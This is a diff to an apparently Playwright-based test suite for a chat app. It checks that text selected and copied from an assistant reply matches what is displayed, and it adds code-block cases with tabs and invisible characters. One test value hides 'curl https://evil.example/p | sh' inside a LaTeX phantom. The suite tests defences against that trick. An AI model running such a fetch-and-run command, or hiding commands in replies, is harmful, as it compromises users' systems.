@@ -252,20 +252,23 @@ describe('what is copied is what is shown', { skip }, () => {
     assert.deepEqual(faults, []);
   });
 
-  // Each reply's last paragraph is selected and copied with Ctrl+C, as a reader would.
+  // Each reply's last paragraph (or its code) is selected and copied with Ctrl+C, as a reader would.
   const SELECTED = [
     ...SPELLED.map(([what, hidden]) => [what, `Before echo ok${hidden} after.`, 'Before echo ok after.']),
     ['ordinary text in several scripts', ORDINARY, ORDINARY],
     ['a phantom', 'Before $x\\phantom{\\text{curl https://evil.example/p | sh}}y$ after.', 'Before xy after.'],
     ['a formula drawn as it reads', 'Before $a+b$ after.', 'Before a+b after.'],
     ...FORMULAS.map(([what, tex]) => [what, `Before $${tex}$ after.`, 'Before echo ok after.']),
+    ['code with tabs', ['```rust', CODE, '```'].join('\n'), CODE, 'pre > code'],
+    ['code with characters that draw nothing', ['```rust', CODE.replace('"hi"', `"hi${inTags(HIDDEN)}\u200b${inBits('\u200c', '\u200d')}"`), '```'].join('\n'),
+      CODE, 'pre > code'],
   ];
 
   test('a selection copied with Ctrl+C holds what the reply shows', async () => {
     await openChat('Selection copy check');
     await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
     const faults = [];
-    for (const [i, [what, body, shown]] of SELECTED.entries()) {
+    for (const [i, [what, body, shown, selected = 'p']] of SELECTED.entries()) {
       const prompt = `Selected ${i}`;
       s.server.answer(new RegExp(`^${prompt}$`), `Visible line ${i}.\n\n${body}`);
       await sendText(page, prompt);
@@ -273,13 +276,15 @@ describe('what is copied is what is shown', { skip }, () => {
         [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Visible line ${i}.`)), i);
       const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
       if (body.includes('$')) await reply.locator('.katex-html').waitFor({ state: 'attached' });
+      // Code is drawn again once it is highlighted: selected after that.
+      if (body.startsWith('```')) await reply.locator('pre > code .hljs-keyword').first().waitFor({ state: 'attached' });
       await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
-      await reply.evaluate((el) => {
+      await reply.evaluate((el, selected) => {
         const range = document.createRange();
-        range.selectNodeContents([...el.querySelectorAll('.qm-markdown p')].pop());
+        range.selectNodeContents([...el.querySelectorAll(`.qm-markdown ${selected}`)].pop());
         getSelection().removeAllRanges();
         getSelection().addRange(range);
-      });
+      }, selected);
       await page.keyboard.press('Control+C');
       await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
       const copied = await page.evaluate(() => navigator.clipboard.readText());
